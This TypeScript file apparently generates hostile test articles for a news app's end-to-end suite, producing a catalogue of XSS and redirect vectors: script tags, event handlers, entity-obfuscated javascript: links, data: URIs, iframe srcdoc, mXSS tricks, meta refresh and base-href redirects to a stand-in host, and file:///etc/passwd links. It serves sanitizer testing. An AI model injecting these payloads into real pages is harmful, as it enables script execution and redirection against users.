/**
 * Hostile article bodies: each vector tries to run script (setting `top.__pwned` to its own
 * name and opening "/pwned/NAME") or to send the reader elsewhere. One story per vector.
 * `npx tsx e2e/data/hostile/vectors.ts` rewrites this folder's feed.json and articles/.
 */
import { mkdirSync, rmSync, writeFileSync } from 'node:fs';
import path from 'node:path';

/** One attack: a short name (the flag it would set) and the HTML it hides in an article. */
export interface Vector {
  readonly name: string;
  readonly html: string;
}

/** The path an executed vector opens, below the site. */
export const PWNED_PATH = '/pwned/';

/** The outside host that some vectors try to reach. */
export const PWNED_HOST = 'https://pwned.example';

/** The script every vector tries to run. */
export function payload(name: string): string {
  return `top.__pwned='${name}';open('${PWNED_PATH}${name}')`;
}

const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
const scriptDoc = (name: string) => `<script>${payload(name)}</script>`;
// Quotes inside an attribute written with double quotes.
const inAttribute = (text: string) => text.replace(/"/g, '&quot;');

const build: readonly (readonly [string, (name: string) => string])[] = [
  ['script-lower', (n) => `<script>${payload(n)}</script>`],
  ['script-upper', (n) => `<SCRIPT>${payload(n)}</SCRIPT>`],
  ['script-mixed', (n) => `<ScRiPt>${payload(n)}</sCrIpT>`],
  ['script-src-data', (n) => `<script src="data:text/javascript,${payload(n)}"></script>`],
  ['script-slash-attr', (n) => `<script/x>${payload(n)}</script>`],
  ['script-in-comment-break', (n) => `<!--><script>${payload(n)}</script>-->`],
  ['img-onerror', (n) => `<img src="x" onerror="${payload(n)}" alt="rasm">`],
  ['img-onerror-upper', (n) => `<IMG SRC="x" ONERROR="${payload(n)}">`],
  [
    'img-onload-data',
    (n) =>
      `<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACwAAAAAAQABAAACAkQBADs=" onload="${payload(n)}">`,
  ],
  ['img-src-javascript', (n) => `<img src="javascript:${payload(n)}">`],
  ['svg-onload', (n) => `<svg onload="${payload(n)}"><circle r="5"></circle></svg>`],
  ['svg-script', (n) => `<svg><script>${payload(n)}</script></svg>`],
  [
    'svg-link',
    (n) => `<svg><a xlink:href="javascript:${payload(n)}"><text y="15">svg havola</text></a></svg>`,
  ],
  [
    'svg-animate',
    (n) => `<svg><animate onbegin="${payload(n)}" attributeName="x" dur="1s"/></svg>`,
  ],
  ['body-onload', (n) => `<body onload="${payload(n)}"><p>ichki tana</p></body>`],
  ['a-onclick', (n) => `<a href="#yoq" onclick="${payload(n)}">bosing: onclick</a>`],
  ['a-onmouseover', (n) => `<a onmouseover="${payload(n)}" href="#yoq">ustiga olib boring</a>`],
  ['p-onclick', (n) => `<p onclick="${payload(n)}">bosiladigan xatboshi</p>`],
  ['javascript-link', (n) => `<a href="javascript:${payload(n)}">havola: javascript</a>`],
  ['javascript-mixed-case', (n) => `<a href="JaVaScRiPt:${payload(n)}">havola: JaVaScRiPt</a>`],
  [
    'javascript-decimal-entities',
    (n) => `<a href="&#106;&#97;&#118;&#97;&#115;cript:${payload(n)}">havola: o'nlik belgi</a>`,
  ],
  [
    'javascript-hex-entities',
    (n) => `<a href="&#x6A;&#x61;vascript&#x3A;${payload(n)}">havola: o'n oltilik belgi</a>`,
  ],
  [
    'javascript-padded-entity',
    (n) => `<a href="java&#0000115;cript:${payload(n)}">havola: to'ldirilgan belgi</a>`,
  ],
  [
    'javascript-colon-entity',
    (n) => `<a href="javascript&colon;${payload(n)}">havola: &amp;colon;</a>`,
  ],
  ['javascript-tab-split', (n) => `<a href="java&#x09;script:${payload(n)}">havola: tab</a>`],
  [
    'javascript-newline-split',
    (n) => `<a href="java\nscript:${payload(n)}">havola: yangi qator</a>`,
  ],
  [
    'javascript-leading-space',
    (n) => `<a href=" \u0001javascript:${payload(n)}">havola: bo'shliq</a>`,
  ],
  ['vbscript-link', (n) => `<a href="vbscript:msgbox('${n}')">havola: vbscript</a>`],
  ['vbscript-upper', (n) => `<a href="VBSCRIPT:Execute(&quot;${n}&quot;)">havola: VBSCRIPT</a>`],
  [
    'data-html-link',
    (n) => `<a href="data:text/html,${inAttribute(scriptDoc(n))}">havola: data text/html</a>`,
  ],
  [
    'data-html-base64-link',
    (n) => `<a href="data:text/html;base64,${base64(scriptDoc(n))}">havola: data base64</a>`,
  ],
  ['iframe-srcdoc', (n) => `<iframe srcdoc="${inAttribute(scriptDoc(n))}"></iframe>`],
  ['iframe-javascript', (n) => `<iframe src="javascript:${payload(n)}"></iframe>`],
  ['object-data', (n) => `<object data="data:text/html;base64,${base64(scriptDoc(n))}"></object>`],
  ['embed-src', (n) => `<embed src="data:text/html;base64,${base64(scriptDoc(n))}">`],
  [
    'form-action-javascript',
    (n) => `<form action="javascript:${payload(n)}"><button>yuborish</button></form>`,
  ],
  [
    'form-action-outside',
    (n) =>
      `<form action="${PWNED_HOST}/${n}" method="post"><input name="q" value="1"><input type="submit" value="yuborish"></form>`,
  ],
  [
    'button-formaction',
    (n) => `<form><button formaction="javascript:${payload(n)}">tugma</button></form>`,
  ],
  ['input-autofocus', (n) => `<input autofocus onfocus="${payload(n)}">`],
  [
    'details-ontoggle',
    (n) => `<details open ontoggle="${payload(n)}"><summary>batafsil</summary></details>`,
  ],
  [
    'meta-refresh-javascript',
    (n) => `<meta http-equiv="refresh" content="0;url=javascript:${payload(n)}">`,
  ],
  ['meta-refresh-outside', (n) => `<meta http-equiv="refresh" content="0;url=${PWNED_HOST}/${n}">`],
  ['base-href', (n) => `<base href="${PWNED_HOST}/"><a href="${n}">havola: nisbiy manzil</a>`],
  ['protocol-relative-link', (n) => `<a href="//pwned.example/${n}">havola: //host</a>`],
  ['style-expression', (n) => `<div style="width: expression(${payload(n)})">expression()</div>`],
  [
    'style-url-javascript',
    (n) => `<div style="background-image: url(javascript:${payload(n)})">url(javascript:)</div>`,
  ],
  [
    'style-url-outside',
    (n) => `<p style="background: url(${PWNED_HOST}/${n}.png)">url(tashqi)</p>`,
  ],
  [
    'style-element',
    (n) =>
      `<style>@import url(${PWNED_HOST}/${n}.css); p { background: url(javascript:${payload(n)}) }</style>`,
  ],
  ['link-stylesheet', (n) => `<link rel="stylesheet" href="${PWNED_HOST}/${n}.css">`],
  [
    'template-script',
    (n) =>
      `<template><script>${payload(n)}</script><img src="x" onerror="${payload(n)}"></template>`,
  ],
  [
    'noscript-breakout',
    (n) =>
      `<noscript><p title="</noscript><img src=x onerror=${payload(n).replace(/'/g, '`')}>"></p></noscript>`,
  ],
  [
    'math-style-mxss',
    (n) =>
      `<math><mtext><table><mglyph><style><img src=x onerror="${payload(n)}"></style></mglyph></table></mtext></math>`,
  ],
  ['video-source-onerror', (n) => `<video><source src="x" onerror="${payload(n)}"></video>`],
  ['audio-onerror', (n) => `<audio src="x" onerror="${payload(n)}"></audio>`],
  ['marquee-onstart', (n) => `<marquee onstart="${payload(n)}">yuguruvchi matn</marquee>`],
  ['file-link', () => `<a href="file:///etc/passwd">havola: file</a>`],
  ['file-link-windows', () => `<a href="file://c:/windows/win.ini">havola: file c:</a>`],
];

/** Every vector, in the order the list shows their stories. */
export const VECTORS: readonly Vector[] = build.map(([name, html]) => ({ name, html: html(name) }));

/** The text shown above and below each vector, so the article visibly renders around it. */
export function guardTexts(name: string): readonly [string, string] {
  return [`Xavfsiz matn boshi: ${name}.`, `Xavfsiz matn oxiri: ${name}.`];
}

/** The title of the story of `vector`. */
export function titleOf(vector: Vector): string {
  return `Hujum: ${vector.name}`;
}

// Newest first in the list means the table's order: each story a minute older than the last.
const NEWEST_SECONDS = 1778392800;

/** The files of the data folder: feed.json and one article per vector, by path. */
export function hostileFiles(): Map<string, string> {
  const files = new Map<string, string>();
  const news = VECTORS.map((vector, i) => ({
    code: `h${i + 1}`,
    nomi: titleOf(vector),
    sana: String(NEWEST_SECONDS - i * 60),
    see: String(i + 1),
  }));
  files.set('feed.json', JSON.stringify({ news }, null, 2) + '\n');
  VECTORS.forEach((vector, i) => {
    const [before, after] = guardTexts(vector.name);
    const article = {
      ...news[i],
      link: `/${news[i].code}`,
      content: `<p>${before}</p>\n${vector.html}\n<p>${after}</p>`,
    };
    files.set(`articles/${news[i].code}.json`, JSON.stringify(article, null, 2) + '\n');
  });
  return files;
}

function writeFolder(dir: string): void {
  rmSync(path.join(dir, 'articles'), { recursive: true, force: true });
  mkdirSync(path.join(dir, 'articles'), { recursive: true });
  for (const [file, text] of hostileFiles()) writeFileSync(path.join(dir, file), text);
}

if (require.main === module) writeFolder(__dirname);
